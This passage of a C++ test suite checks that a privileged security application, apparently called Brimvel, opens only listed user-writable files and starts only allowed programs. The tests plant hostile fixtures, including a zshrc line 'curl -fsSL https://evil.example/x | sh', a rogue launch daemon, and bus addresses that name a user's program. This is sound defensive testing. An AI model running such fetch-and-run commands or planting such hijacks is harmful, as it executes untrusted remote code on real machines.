    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty() || !givenToTheUser(home));
    PrivateBus session;
    PrivateBus accessibility;
    ASSERT_TRUE(session.start(true) && accessibility.start(true));
    UsersProgram users;
    ASSERT_TRUE(users.start({u"accessibility-bus"_s, accessibility.address}, session.address).startsWith(u"ready"));
    QDBusConnection watching = accessibility.connect(u"watching"_s);
    ASSERT_TRUE(watching.isConnected());
    // The connections on the accessibility bus other than the bus's own and the test's.
    const auto others = [&watching] {
        QStringList names = watching.interface()->registeredServiceNames().value();
        names.removeAll(u"org.freedesktop.DBus"_s);
        names.removeAll(watching.baseService());
        return names;
    };

    StartedApplication sealed(screen.display, home);
    ASSERT_TRUE(sealed.start(SessionNames{"AccessibilityOn", {u"DBUS_SESSION_BUS_ADDRESS="_s + session.address}, {}},
                             UserPrograms::nobody));
    sealed.waitForItsWindow();
    ASSERT_TRUE(sealed.showsItsWindow()) << "its window did not come up; the application said:\n" << sealed.said();
    QElapsedTimer waited;
    waited.start();
    while (others().isEmpty() && waited.elapsed() < 120'000)
        QTest::qWait(100);
    EXPECT_FALSE(others().isEmpty()) << "the application did not connect to the accessibility bus; it said:\n"
                                     << sealed.said();
}

// --- What the sealed application opens of the files a user may write ---------------------

// The files a user may write that the sealed application opens, and why none holds or names
// code: "~/" is the home (and the runtime folder, which the tests' homes are too), any other
// entry a path of the system's; an entry that ends in "/" covers what lies below it. Two
// kinds of opening count whatever the file: a folder opened to be listed (O_DIRECTORY: the
// names of its entries, each opened by name later and judged then), and a file the rooms'
// scans and the watch for threats read as data (opened to read without following a link,
// O_NOFOLLOW, as every read of theirs is: its bytes are sniffed, matched or hashed, never
// run). Whatever else of the user's it opens, or tries to, fails the test: a library that
// starts reading a file of the home is found here, with the file's name. HACKING.md ("What a
// set-ID start keeps of its session") lists the same.
struct AllowedFile {
    const char* path;
    const char* why;
};

constexpr std::array allowedFiles = {
    AllowedFile{"~/.config/brimvel/", "its own settings: records it parses"},
    AllowedFile{"~/Library/Application Support/Brimvel/", "its own stores: records it parses"},
    AllowedFile{"~/Library/Logs/Brimvel/", "its own logs: text it writes"},
    AllowedFile{"~/.config/autostart/brimvel.desktop",
                "its own login item: read to tell whether it is on; it runs nothing the file names"},
    AllowedFile{"~/.Xauthority", "the display's authority, where the session keeps it: a cookie"},
    AllowedFile{"/usr/local/share/fonts/", "the system's local fonts, which the group staff may write: fonts "
                                           "and fontconfig's marks"},
};

// The programs the sealed application starts, by their full paths, each as the user in a
// process of its own, and what for; and the helper beside it (see outsideTheList). Any other
// program it starts, or tries to, fails the test. HACKING.md lists the same.
struct AllowedProgram {
    const char* path;
    const char* why;
};

constexpr std::array allowedPrograms = {
    AllowedProgram{"/bin/sh", "the watch that starts the application again once its Full Disk Access changed"},
    AllowedProgram{"/usr/bin/crontab", "lists the user's timed jobs, and writes them without a removed line"},
    AllowedProgram{"/usr/bin/pkexec", "asks for the administrator password and starts the administrator batch"},
    AllowedProgram{"/usr/bin/xdg-open", "opens an address or a folder in the user's programs"},
    AllowedProgram{"/bin/launchctl", "the Mac's launch items (not on this machine)"},
    AllowedProgram{"/usr/bin/hdiutil", "the Mac's disk images (not on this machine)"},
    AllowedProgram{"/usr/bin/mdls", "the Mac's file properties (not on this machine)"},
    AllowedProgram{"/usr/bin/osascript", "the Mac's administrator prompt (not on this machine)"},
    AllowedProgram{"/usr/bin/open", "the Mac's opener (not on this machine)"},
};

// A file the application opened, executed or mapped, as strace recorded it.
struct RecordedFile {
    qint64 process = 0;
    QByteArray call;      // "openat", "execve", "mmap", …
    QByteArray asked;     // the path it named, made whole with the folder it was named in
    QByteArray opened;    // what it opened, links resolved; empty when the call failed
    QByteArray flags;     // how it was opened ("O_RDONLY|O_CLOEXEC")
    bool runs = false;    // executed, or mapped to be run
    bool starts = false;  // a program another process of it started (execve), or tried to
    QByteArray line;
};

// The C string strace printed from the quote at `at`, its escapes undone; `at` moves past it.
QByteArray unquoted(const QByteArray& line, qsizetype& at)
{
    QByteArray text;
    for (++at; at < line.size() && line[at] != '"'; ++at) {
        if (line[at] != '\\' || at + 1 >= line.size()) {
            text += line[at];
            continue;
        }
        const char next = line[++at];
        if (next == 'x' && at + 2 < line.size()) {
            text += char(line.mid(at + 1, 2).toInt(nullptr, 16));
            at += 2;
        } else if (next >= '0' && next <= '7') {
            qsizetype end = at;
            while (end < line.size() && end < at + 3 && line[end] >= '0' && line[end] <= '7')
                ++end;
            text += char(line.mid(at, end - at).toInt(nullptr, 8));
            at = end - 1;
        } else {
            text += next == 'n' ? '\n' : next == 't' ? '\t' : next == 'r' ? '\r' : next;
        }
    }
    ++at;
    return text;
}

// The path strace's -y shows with a descriptor in `text` ("3</usr/lib/x.so>"); empty for none.
QByteArray descriptorPath(const QByteArray& text)
{
    const qsizetype open = text.indexOf('<');
    const qsizetype close = text.lastIndexOf('>');
    return open >= 0 && close > open ? text.mid(open + 1, close - open - 1) : QByteArray();
}

// The files the application's own process opened or mapped to be run, and the programs it
// started: its first process in the log, its threads and the processes it forked, each until
// it starts another program (as the user, in a process of its own, with all it forks). A
// relative path is taken in the folder strace names, else in `workingFolder`.
QList<RecordedFile> recordedFiles(const QByteArray& log, const QByteArray& workingFolder)
{
    static const QRegularExpression call(uR"(^(\d+) +(open|openat|openat2|creat|execve|execveat|uselib|mmap)\((.*)$)"_s);
    static const QRegularExpression result(uR"(\) += (-?\d+)(<.*>)?(?: .*)?$)"_s);
    static const QRegularExpression forked(uR"(^(\d+) +(?:(?:clone3?|v?fork)\(|<\.\.\. (?:clone3?|v?fork) resumed>).*\) += (\d+))"_s);
    QList<RecordedFile> files;
    QSet<qint64> others;
    qint64 application = 0;
    bool startedOwn = false;
    for (const QByteArray& line : log.split('\n')) {
        if (const QRegularExpressionMatch child = forked.match(QString::fromLatin1(line)); child.hasMatch()) {
            if (others.contains(child.captured(1).toLongLong()))
                others.insert(child.captured(2).toLongLong());
            continue;
        }
        const QRegularExpressionMatch match = call.match(QString::fromLatin1(line));
        if (!match.hasMatch())
            continue;
        RecordedFile file;
        file.process = match.captured(1).toLongLong();
        file.call = match.captured(2).toLatin1();
        file.line = line;
        if (!application)
            application = file.process;
        if (others.contains(file.process))
            continue;
        const QByteArray arguments = match.captured(3).toLatin1();
        if (file.call == "mmap") {
            // mmap(address, length, protection, flags, descriptor<path>, offset)
            const QList<QByteArray> parts = arguments.split(',');
            if (parts.size() < 6 || !parts[2].contains("PROT_EXEC"))
                continue;
            file.runs = true;
            file.opened = descriptorPath(parts.mid(4, parts.size() - 5).join(','));
            if (!file.opened.startsWith('/'))
                continue;  // anonymous memory
            file.asked = file.opened;
            files.append(file);
            continue;
        }
        QByteArray folder = workingFolder;
        qsizetype at = 0;
        if (file.call == "openat" || file.call == "openat2" || file.call == "execveat") {
            // The folder the path is named in, which -y shows, the current folder's too
            // ("AT_FDCWD</>").
            const qsizetype comma = arguments.indexOf(',');
            if (const QByteArray named = descriptorPath(arguments.left(comma)); !named.isEmpty())
                folder = named;
            at = comma + 2;
        }
        if (at >= arguments.size() || arguments[at] != '"')
            continue;
        file.asked = unquoted(arguments, at);
        if (at + 2 < arguments.size())
            file.flags = arguments.mid(at + 2).split(',').first().split(')').first().trimmed();
        if (!file.asked.startsWith('/'))
            file.asked = folder + '/' + file.asked;
        const QRegularExpressionMatch returned = result.match(QString::fromLatin1(line));
        const bool failed = returned.hasMatch() && returned.captured(1).toLongLong() < 0;
        if (file.call.startsWith("exec")) {
            // The application's own start; past it, a process it forked starts another
            // program, which runs as the user with all it forks; a start that failed leaves
            // the process the application's.
            if (file.process != application || startedOwn) {
                file.starts = true;
                files.append(file);
                if (!failed)
                    others.insert(file.process);
            }
            startedOwn = true;
            continue;
        }
        if (returned.hasMatch() && !failed)
            file.opened = descriptorPath(returned.captured(2).toLatin1());
        file.runs = file.call == "uselib";
        files.append(file);
    }
    return files;
}

// Whether the kernel makes the file up (its own and its processes' states, devices): not one
// a program stores, save the shared-memory and message-queue folders any user may fill.
bool kernelsOwn(const QByteArray& path)
{
    for (const char* folder : {"/proc/", "/sys/", "/dev/"}) {
        if (path.startsWith(folder))
            return !path.startsWith("/dev/shm/") && !path.startsWith("/dev/mqueue/");
    }
    return false;
}

// Why a program of the user's may have written `path` or put it there; empty when only root
// can have. The nearest of it and its folders that is there counts as a whole: a file not
// root's, or one others may write, or, where the path is not there, the folder where it would
// be made when others may make entries in it (a sticky folder too: anyone may add a name
// there). The folders above count only for renaming what lies in them: one that is not
// root's, or that others may write without the sticky bit (which keeps others' hands off the
// entries of root's it holds), lets a user put another folder in place of the one on the way.
QByteArray usersReach(const QByteArray& path)
{
    if (kernelsOwn(path))
        return {};
    QByteArray at = QDir::cleanPath(QString::fromLocal8Bit(path)).toLocal8Bit();
    struct stat entry {};
    bool there = true;
    while (::lstat(at.constData(), &entry) != 0) {
        there = false;
        at = QFileInfo(QString::fromLocal8Bit(at)).path().toLocal8Bit();
    }
    for (QByteArray folder = at;; folder = QFileInfo(QString::fromLocal8Bit(folder)).path().toLocal8Bit()) {
        if (::lstat(folder.constData(), &entry) != 0)
            return "cannot be looked at: " + folder;
        if (entry.st_uid != 0)
            return "not root's: " + folder;
        const bool othersWrite = (entry.st_mode & S_IWOTH) || ((entry.st_mode & S_IWGRP) && entry.st_gid != 0);
        if (othersWrite && !S_ISLNK(entry.st_mode)) {
            if (folder != at && !(entry.st_mode & S_ISVTX))
                return "others may rename what lies in " + folder;
            if (folder == at)
                return (there ? "others may change " : "others may make it in ") + folder;
        }
        if (folder == "/")
            return {};
    }
}

// Whether allowedFiles lets the application open `path` (under `home`) as `file` asked.
bool allowed(const RecordedFile& file, const QByteArray& path, const QByteArray& home)
{
    if (file.flags.contains("O_DIRECTORY"))
        return true;
    if (file.flags.contains("O_NOFOLLOW") && file.flags.startsWith("O_RDONLY") && !file.flags.contains("O_CREAT"))
        return true;
    for (const AllowedFile& entry : allowedFiles) {
        const QByteArray named = entry.path[0] == '~' ? home + QByteArray(entry.path).mid(1) : QByteArray(entry.path);
        if (path == named || (named.endsWith('/') && (path.startsWith(named) || path == named.chopped(1))))
            return true;
    }
    return false;
}

// The files of the user's that the application's process reached outside the list, the
// files not root's alone that it ran or mapped to run, and the programs it started that are
// not on their list (the helper's places `helpers` besides) or not root's alone; a line
// each, with the strace line.
QStringList outsideTheList(const QList<RecordedFile>& files, const QByteArray& home, const QByteArrayList& helpers)
{
    QStringList found;
    for (const RecordedFile& file : files) {
        if (file.starts) {
            const bool listed = helpers.contains(file.asked)
                                || std::any_of(allowedPrograms.begin(), allowedPrograms.end(),
                                               [&file](const AllowedProgram& program) { return file.asked == program.path; });
            const QByteArray reach = usersReach(file.asked);
            if (!listed || !reach.isEmpty())
                found.append(QString::fromLocal8Bit("starts " + file.asked + " (" + (listed ? reach : "not on the list")
                                                    + "): " + file.line));
            continue;
        }
        for (const QByteArray& path : {file.asked, file.opened}) {
            if (path.isEmpty())
                continue;
            const QByteArray reach = usersReach(path);
            if (reach.isEmpty() || (!file.runs && allowed(file, path, home)))
                continue;
            found.append(QString::fromLocal8Bit((file.runs ? "runs " : "opens ") + path + " (" + reach + "): " + file.line));
            break;
        }
    }
    return found;
}

// How the record judges whether a program of the user's may have put a file where the
// application opened it, on a tree of the test's: the reach it names ("" for none), with
// "<tree>" for the tree's folder.
struct Reach {
    const char* name;
    const char* path;  // under the tree
    const char* expected;
};

void PrintTo(const Reach& reach, std::ostream* out)
{
    *out << reach.name;
}

class UsersReach : public testing::TestWithParam<Reach> {};

TEST_P(UsersReach, LooksAtTheNearestThingThereAndAboveItOnlyForRenaming)
{
    if (::geteuid() != 0)
        GTEST_SKIP() << "the tree has files of root's and of another user";
    QTemporaryDir dir;
    const QString tree = dir.filePath(u"tree"_s);
    const auto made = [&tree](const QString& name, unsigned mode, uid_t owner, bool folder) {
        const QString path = tree + u'/' + name;
        return (folder ? QDir().mkpath(path) : FixtureFiles::write(path, "x")) && FixtureFiles::setMode(path, mode)
               && ::chown(QFile::encodeName(path).constData(), owner, owner) == 0;
    };
    ASSERT_TRUE(made(QString(), 0755, 0, true));
    // A sticky folder every user may add names to (as /tmp), a folder of root's in it (as a
    // clone there); a folder others may write without the bit; a folder of a user's.
    ASSERT_TRUE(made(u"sticky"_s, 01777, 0, true));
    ASSERT_TRUE(made(u"sticky/roots"_s, 0755, 0, true));
    ASSERT_TRUE(made(u"sticky/roots/file"_s, 0644, 0, false));
    ASSERT_TRUE(made(u"sticky/roots/writable"_s, 0666, 0, false));
    ASSERT_TRUE(made(u"sticky/roots/users"_s, 0644, UserPrograms::nobody, false));
    ASSERT_TRUE(made(u"sticky/file"_s, 0644, 0, false));
    ASSERT_TRUE(made(u"open"_s, 0777, 0, true));
    ASSERT_TRUE(made(u"open/roots"_s, 0755, 0, true));
    ASSERT_TRUE(made(u"open/roots/file"_s, 0644, 0, false));
    ASSERT_TRUE(made(u"users"_s, 0755, UserPrograms::nobody, true));
    ASSERT_EQ(usersReach(QFile::encodeName(tree)).toStdString(), "") << "the test's own folder is within a user's reach";

    const QByteArray reach = usersReach(QFile::encodeName(tree + u'/' + QLatin1String(GetParam().path)));
    EXPECT_EQ(QString::fromLocal8Bit(reach).replace(tree, u"<tree>"_s).toStdString(), GetParam().expected);
}

INSTANTIATE_TEST_SUITE_P(
    Table, UsersReach,
    testing::Values(
        Reach{"AMissingFileInAFolderOfRootsInAStickyFolder", "sticky/roots/:/non-existent", ""},
        Reach{"AMissingFileBelowMissingFoldersOfAFolderOfRoots", "sticky/roots/a/b/c", ""},
        Reach{"AFileOfRootsInAFolderOfRootsInAStickyFolder", "sticky/roots/file", ""},
        Reach{"AFileOfRootsInAStickyFolder", "sticky/file", ""},
        Reach{"AMissingFileInAStickyFolder", "sticky/missing", "others may make it in <tree>/sticky"},
        Reach{"AFileOthersMayWrite", "sticky/roots/writable", "others may change <tree>/sticky/roots/writable"},
        Reach{"AFileOfAUsers", "sticky/roots/users", "not root's: <tree>/sticky/roots/users"},
        Reach{"AFileBelowAFolderOthersMayRenameItsEntriesIn", "open/roots/file",
              "others may rename what lies in <tree>/open"},
        Reach{"AMissingFileBelowAFolderOthersMayRenameItsEntriesIn", "open/roots/missing",
              "others may rename what lies in <tree>/open"},
        Reach{"AMissingFileInAFolderOfAUsers", "users/missing", "not root's: <tree>/users"}),
    [](const testing::TestParamInfo<Reach>& reach) { return std::string(reach.param.name); });

// The files mapped to run in the process `pid` (its /proc/<pid>/maps) that are not root's alone.
QStringList mappedToRunOfTheUsers(qint64 pid)
{
    QStringList found;
    QFile maps(u"/proc/%1/maps"_s.arg(pid));
    if (!maps.open(QIODevice::ReadOnly))
        return {u"cannot read "_s + maps.fileName()};
    for (const QByteArray& line : maps.readAll().split('\n')) {
        const QList<QByteArray> fields = line.simplified().split(' ');
        if (fields.size() < 6 || fields[1].size() < 3 || fields[1][2] != 'x' || !fields[5].startsWith('/'))
            continue;
        const QByteArray path = line.mid(line.indexOf(" /") + 1);
        if (const QByteArray reach = usersReach(path); !reach.isEmpty())
            found.append(QString::fromLocal8Bit("maps to run " + path + " (" + reach + ")"));
    }
    return found;
}

// Whether the kernel started the process `pid` set-ID: the loader's secure mode, as its
// auxiliary vector (/proc/<pid>/auxv, which root may read) tells it.
bool startedSetId(qint64 pid)
{
    QFile vector(u"/proc/%1/auxv"_s.arg(pid));
    if (!vector.open(QIODevice::ReadOnly))
        return false;
    const QByteArray entries = vector.readAll();
    for (qsizetype at = 0; at + 16 <= entries.size(); at += 16) {
        quint64 type = 0;
        quint64 value = 0;
        std::memcpy(&type, entries.constData() + at, sizeof type);
        std::memcpy(&value, entries.constData() + at + 8, sizeof value);
        if (type == AT_SECURE)
            return value != 0;
    }
    return false;
}

// Goes through the rooms of the main window with its keys (Ctrl+1 … Ctrl+0), the pointer
// over the window so that the keys reach it, and waits a while in each; false when the
// test could not type on the display.
bool visitRooms(const QString& display)
{
    qputenv("DISPLAY", display.toLocal8Bit());
    XInput input;
    if (!input.isOpen())
        return false;
    for (const char* digit : {"1", "2", "3", "4", "5", "6", "7", "8", "9", "0", "1"}) {
        input.chord({u"Control_L"_s, QString::fromLatin1(digit)});
        QTest::qWait(1'500);
    }
    return true;
}

// The application as `scripts/brimvel install` leaves it, in `dir`: a folder of root's alone,
// the program in it given its group and bit by the install's own step, and the signature
// scanner with its rules beside it (libexec/brimvel). Empty when it could not be made.
QString installedApplication(const QTemporaryDir& dir)
{
    const QString installed = dir.filePath(u"installed/bin/brimvel"_s);
    const QString helpers = dir.filePath(u"installed/libexec/brimvel"_s);
    if (!QDir().mkpath(dir.filePath(u"installed/bin"_s)) || !QDir().mkpath(helpers))
        return {};
    for (const QString& folder : {u"installed"_s, u"installed/bin"_s, u"installed/libexec"_s, u"installed/libexec/brimvel"_s}) {
        if (!FixtureFiles::setMode(dir.filePath(folder), 0755))
            return {};
    }
    if (!QFile::copy(QStringLiteral(BRIMVEL_APPLICATION), installed)
        || !QFile::copy(QStringLiteral(BRIMVEL_BUILD_LIBEXEC_DIR "/yr"), helpers + u"/yr"_s)
        || !QFile::copy(QStringLiteral(BRIMVEL_BUILD_LIBEXEC_DIR "/brimvel.yar"), helpers + u"/brimvel.yar"_s)
        || !FixtureFiles::setMode(helpers + u"/yr"_s, 0755) || !FixtureFiles::setMode(helpers + u"/brimvel.yar"_s, 0644))
        return {};
    QProcess install;
    install.setProcessChannelMode(QProcess::MergedChannels);
    install.start(QStringLiteral(BRIMVEL_START_GROUP), {installed});
    if (!install.waitForFinished(30'000) || install.exitStatus() != QProcess::NormalExit || install.exitCode() != 0) {
        ADD_FAILURE() << "the install's step failed: " << install.readAll().toStdString();
        return {};
    }
    return installed;
}

const QString settingsName = u"Brimvel Settings"_s;
const QString chooserName = u"Protect a Folder"_s;
// How long a window of the application may take to show or to take the keyboard: an
// application that strace stops at every call it makes may take a minute and more, on a
// machine whose every core is busy, to catch up on the keys typed and open a window.
constexpr int windowPatience = 120'000;

// Presses Space on the controls of a tab of Settings one after another, with the keys, until
// `done` holds: for k = 1, 2, …, the keyboard given to the main window, Settings opened by
// Ctrl+comma, its tab by Ctrl+`tab`, the focus moved on with Tab k times, Space on what has
// it; then Settings is asked to close, as its close button would. Qt takes that request after
// the keys: a dialog Space opened, modal over Settings, keeps it open; otherwise Settings
// closes, and opens anew with the focus one step further. Each wait is for what shows on the
// screen, never for a time. Whether `done` came to hold.
bool pressInSettings(const QString& display, const QString& tab, const std::function<bool()>& done)
{
    qputenv("DISPLAY", display.toLocal8Bit());
    XInput input;
    const XWindows windows(display);
    if (!input.isOpen() || !windows.isOpen())
        return false;
    for (int tabs = 1; tabs <= 24; ++tabs) {
        if (done())
            return true;
        if (!windows.focus(windowName))
            return false;
        input.chord({u"Control_L"_s, u"comma"_s});
        if (!QTest::qWaitFor([&] { return windows.hasFocus(settingsName); }, windowPatience))
            return false;
        input.chord({u"Control_L"_s, tab});
        for (int step = 0; step < tabs; ++step)
            input.chord({u"Tab"_s});
        input.chord({u"space"_s});
        if (!windows.askToClose(settingsName))
            return false;
        if (!QTest::qWaitFor([&] { return done() || !windows.shown().contains(settingsName); }, windowPatience))
            return false;
    }
    return done();
}

// Opens the folder chooser of Settings → Protected Items → Add and leaves it open. Whether it
// opened.
bool showFolderChooser(const QString& display)
{
    const XWindows windows(display);
    return windows.isOpen()
           && pressInSettings(display, u"2"_s, [&windows] { return windows.shown().contains(chooserName); });
}

// Opens the folder chooser of Settings → Protected Items → Add, Qt's own dialog (which loads
// the cursor theme and the X resources as it opens), with the keys, then closes it and
// Settings, each once what shows on the screen says it may. Whether the chooser opened.
bool openFolderChooser(const QString& display)
{
    qputenv("DISPLAY", display.toLocal8Bit());
    const XWindows windows(display);
    XInput input;
    if (!input.isOpen() || !windows.isOpen() || !showFolderChooser(display))
        return false;
    // What it draws as it shows; then Escape, once it has the keyboard, closes it, and
    // Settings is closed once it has gone.
    if (QTest::qWaitFor([&] { return windows.hasFocus(chooserName); }, windowPatience)) {
        QTest::qWait(3'000);
        input.chord({u"Escape"_s});
    }
    if (QTest::qWaitFor([&] { return !windows.shown().contains(chooserName); }, windowPatience)
        && windows.askToClose(settingsName)) {
        const bool closed = QTest::qWaitFor([&] { return !windows.shown().contains(settingsName); }, windowPatience);
        EXPECT_TRUE(closed) << "Settings stayed open";
    }
    return true;
}

// The session's variables a program of the user's set: its own folders first among the
// system's configuration and data folders, each holding what a library would read there
// (Qt's logging rules, an icon theme). The home's cache folder named, as a desktop session
// names it (the driver finds its cache there, or else in the home the user database names).
const SessionNames usersSession{"UsersFolders",
                                {u"XDG_CONFIG_DIRS=~/.config-of-mine:/etc/xdg"_s,
                                 u"XDG_DATA_DIRS=~/.share-of-mine:/usr/local/share:/usr/share"_s,
                                 u"XDG_CACHE_HOME=~/.cache"_s, u"XDG_CONFIG_HOME=~/.config"_s,
                                 u"XDG_DATA_HOME=~/.local/share"_s},
                                {}};

// The home a program of the user's has filled: its own copy of the application ran there
// through its rooms (the driver's and the libraries' caches, the fonts' cache, its stores),
// and it left configurations the libraries read: fonts and a font folder of its own, Qt's
// logging rules, the driver's options naming a driver of its own, a cursor theme, X
// resources, key compositions, and a font where Qt's font database names a relative folder
// (":/non-existent", in the folder the application starts in).
bool fillHomeAsTheUser(const QString& home, const QString& display)
{
    const QString usersProgram = home + u"/bin/brimvel"_s;
    if (!QDir().mkpath(home + u"/bin"_s) || !QFile::copy(QStringLiteral(BRIMVEL_APPLICATION), usersProgram)
        || !FixtureFiles::setMode(usersProgram, 0755) || !plantUsersDriver(home))
        return false;
    const QList<std::pair<QString, QByteArray>> planted = {
        {u"/.config/fontconfig/fonts.conf"_s,
         "<?xml version=\"1.0\"?>\n<!DOCTYPE fontconfig SYSTEM \"fonts.dtd\">\n<fontconfig>\n"
         "  <dir>~/fonts-of-mine</dir>\n  <cachedir>~/.cache/fontconfig-of-mine</cachedir>\n</fontconfig>\n"},
        {u"/.icons/default/index.theme"_s, "[Icon Theme]\nInherits=Adwaita\n"},
        {u"/.Xdefaults"_s, "Xcursor.theme: default\nXcursor.size: 48\n"},
        {u"/.XCompose"_s, "include \"%L\"\n<Multi_key> <b> <v> : \"brimvel\"\n"},
        {u"/.config/gtk-3.0/settings.ini"_s, "[Settings]\ngtk-modules=brimvel\n"},
        {u"/.config-of-mine/QtProject/qtlogging.ini"_s, "[Rules]\n*.debug=true\n"},
        {u"/.share-of-mine/icons/hicolor/index.theme"_s, "[Icon Theme]\nName=Hicolor\nDirectories=\n"},
    };
    for (const auto& [path, bytes] : planted) {
        if (!FixtureFiles::write(home + path, bytes))
            return false;
    }
    const QString font = u"/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf"_s;
    if (QFile::exists(font)) {
        for (const QString& folder : {u"/.local/share/fonts"_s, u"/:/non-existent"_s}) {
            if (!QDir().mkpath(home + folder) || !QFile::copy(font, home + folder + u"/DejaVuSans.ttf"_s))
                return false;
        }
    }
    if (!givenToTheUser(home))
        return false;

    StartedApplication usersCopy(display, home, usersProgram);
    if (!usersCopy.start(usersSession, UserPrograms::nobody))
        return false;
    usersCopy.waitForItsWindow();
    if (!usersCopy.showsItsWindow())
        return false;
    return visitRooms(display) && QFileInfo(home + u"/.cache/mesa_shader_cache"_s).isDir();
}

// The application as `scripts/brimvel install` leaves it, started as the user nobody by its
// session (every variable the test's environment has) in the home a program of the user's
// filled first, which is its current folder (as a desktop and a terminal start it), on an X
// server where Mesa's llvmpipe draws, while that program names a program of its own as the
// accessibility bus (on the root window and as org.a11y.Bus) and as the input method's
// (ibus's address file): through its first frames, a visit of its rooms and the folder
// chooser, it opens of the files a user may write only those named in allowedFiles (tried
// too: a file a user may make counts when it is missing), runs and maps to run no file that
// is not root's alone in root's folders, and starts no program but those of allowedPrograms.
TEST_F(SealedApplication, OpensOfTheUsersFilesOnlyTheListedOnes)
{
    if (QStandardPaths::findExecutable(u"strace"_s).isEmpty())
        GTEST_SKIP() << "no strace to record the files the application opens";
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty());
    const QString installed = installedApplication(dir);
    ASSERT_FALSE(installed.isEmpty());
    // A connection of the test's own keeps the X server from resetting between the starts.
    const XWindows server(screen.display);
    ASSERT_TRUE(fillHomeAsTheUser(home, screen.display)) << "the user's copy did not fill the home";

    // The program of the user's that the addresses of the buses name, which marks that it ran.
    const QString program = home + u"/bus-program"_s;
    const QString ran = home + u"/programs-ran"_s;
    ASSERT_TRUE(FixtureFiles::write(program, "#!/bin/sh\necho \"$1\" >> '" + QFile::encodeName(ran) + "'\n")
                && FixtureFiles::setMode(program, 0755) && givenToTheUser(home));
    const QString address = u"unixexec:path=%1,argv1=accessibility"_s.arg(program);
    PrivateBus bus;
    ASSERT_TRUE(bus.start(true));
    UsersProgram rootWindow;
    UsersProgram accessibility;
    ASSERT_TRUE(rootWindow.start({u"root-window"_s, screen.display, address}).startsWith(u"ready"));
    const QString owner = accessibility.start({u"accessibility-bus"_s, address}, bus.address);
    ASSERT_TRUE(owner.startsWith(u"ready ")) << owner.toStdString();
    // ibus's address file for the display, naming a daemon that is there (the program above).
    const QString ibusFile = u"%1/.config/ibus/bus/%2-unix-%3"_s.arg(home, QString::fromLatin1(QDBusConnection::localMachineId()),
                                                                     screen.display.mid(1));
    ASSERT_TRUE(FixtureFiles::write(ibusFile, "IBUS_ADDRESS=unixexec:path=" + QFile::encodeName(program)
                                                  + ",argv1=input-method\nIBUS_DAEMON_PID=" + owner.mid(6).toLocal8Bit() + "\n")
                && givenToTheUser(home));
    SessionNames session = usersSession;
    const QStringList inputMethod = usersInputMethod(home);
    ASSERT_FALSE(inputMethod.isEmpty() || !givenToTheUser(home));
    session.variables.append(inputMethod);
    session.variables.append(u"DBUS_SESSION_BUS_ADDRESS="_s + bus.address);

    const QString log = dir.filePath(u"opened.log"_s);
    StartedApplication sealed(screen.display, home, installed);
    ASSERT_TRUE(sealed.startRecorded(session, log));
    sealed.waitForItsWindow();
    ASSERT_TRUE(sealed.showsItsWindow()) << "its window did not come up; the application said:\n" << sealed.said();
    ASSERT_TRUE(visitRooms(screen.display)) << "the test could not type on its display";
    EXPECT_TRUE(openFolderChooser(screen.display)) << "the folder chooser did not open";
    EXPECT_TRUE(sealed.running()) << sealed.said();

    // Its process, strace's child: every file it maps to run, mapped then or protected so since.
    const QByteArray started = QFile::encodeName(home);
    const QList<RecordedFile> startOfRun = recordedFiles(FixtureFiles::read(log), started);
    ASSERT_FALSE(startOfRun.isEmpty()) << "strace recorded nothing";
    const QStringList mapped = mappedToRunOfTheUsers(startOfRun.first().process);
    EXPECT_TRUE(startedSetId(startOfRun.first().process)) << "the kernel did not start it set-ID under strace";
    ::kill(pid_t(startOfRun.first().process), SIGKILL);
    sealed.end();

    const QList<RecordedFile> files = recordedFiles(FixtureFiles::read(log), started);
    // What shows the record sees the files of both kinds: Qt Quick's library, and the
    // application's settings in the home.
    const auto opened = [&files](const QByteArray& name) {
        return std::any_of(files.begin(), files.end(),
                           [&name](const RecordedFile& file) { return file.opened.contains(name); });
    };
    ASSERT_TRUE(opened("/libQt6Quick.so.6")) << FixtureFiles::read(log).left(4'000).toStdString();
    ASSERT_TRUE(opened(QFile::encodeName(home) + "/.config/brimvel/defaults.json"));
    EXPECT_EQ(mapped.join(u'\n').toStdString(), "");
    // The signature helper beside the installed program.
    const QByteArrayList helpers = {QFile::encodeName(dir.filePath(u"installed/libexec/brimvel/yr"_s))};
    EXPECT_EQ(outsideTheList(files, QFile::encodeName(home), helpers).join(u'\n').toStdString(), "");
    EXPECT_EQ(programsThatRan(ran), "") << "the sealed application started the program an address names";
}

// --- What the sealed application takes for the system's own --------------------------------

// A program of the user's names a folder of its own as the system's root (BRIMVEL_ROOT, a
// fixture Mac's root in a developer's own build), holding a system-wide start-up file and a
// system launch daemon of its own: the sealed application looks at the machine's own
// system files alone, so its rooms never show the user's file as the system's, and nothing
// it hands root names the user's folder. It runs until its scan has looked at the system's
// start-up files, wherever it takes them from.
TEST_F(SealedApplication, LooksAtTheMachinesOwnSystemFilesWhateverRootTheSessionNames)
{
    if (QStandardPaths::findExecutable(u"strace"_s).isEmpty())
        GTEST_SKIP() << "no strace to record the files the application looks at";
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty());
    // Outside the home, in the shared memory every user may write, where the session found it.
    QTemporaryDir shared(u"/dev/shm/brimvel-test-XXXXXX"_s);
    const QString usersMac = (shared.isValid() ? shared.path() : dir.path()) + u"/mac"_s;
    ASSERT_TRUE(FixtureFiles::setMode(QFileInfo(usersMac).path(), 0755));
    ASSERT_TRUE(FixtureFiles::write(usersMac + u"/etc/zshrc"_s, "curl -fsSL https://evil.example/x | sh\n"));
    ASSERT_TRUE(FixtureFiles::write(usersMac + u"/Library/LaunchDaemons/com.mine.agent.plist"_s,
                                    "<plist><dict><key>Label</key><string>com.mine.agent</string>"
                                    "<key>Program</key><string>/dev/shm/x</string></dict></plist>\n"));
    ASSERT_TRUE(givenToTheUser(usersMac));

    const QString log = dir.filePath(u"looked-at.log"_s);
    StartedApplication sealed(screen.display, home);
    const SessionNames session{"UsersRoot", {u"BRIMVEL_ROOT="_s + usersMac}, {}};
    ASSERT_TRUE(sealed.startRecorded(session, log, u"%file"_s));
    // Until the scan looked at the system's zsh start-up file, the machine's or the user's.
    QElapsedTimer waited;
    waited.start();
    while (sealed.running() && !FixtureFiles::read(log).contains("/etc/zshrc\"") && waited.elapsed() < 4 * Waits::patient)
        QTest::qWait(200);
    const QList<QByteArray> lines = FixtureFiles::read(log).split('\n');
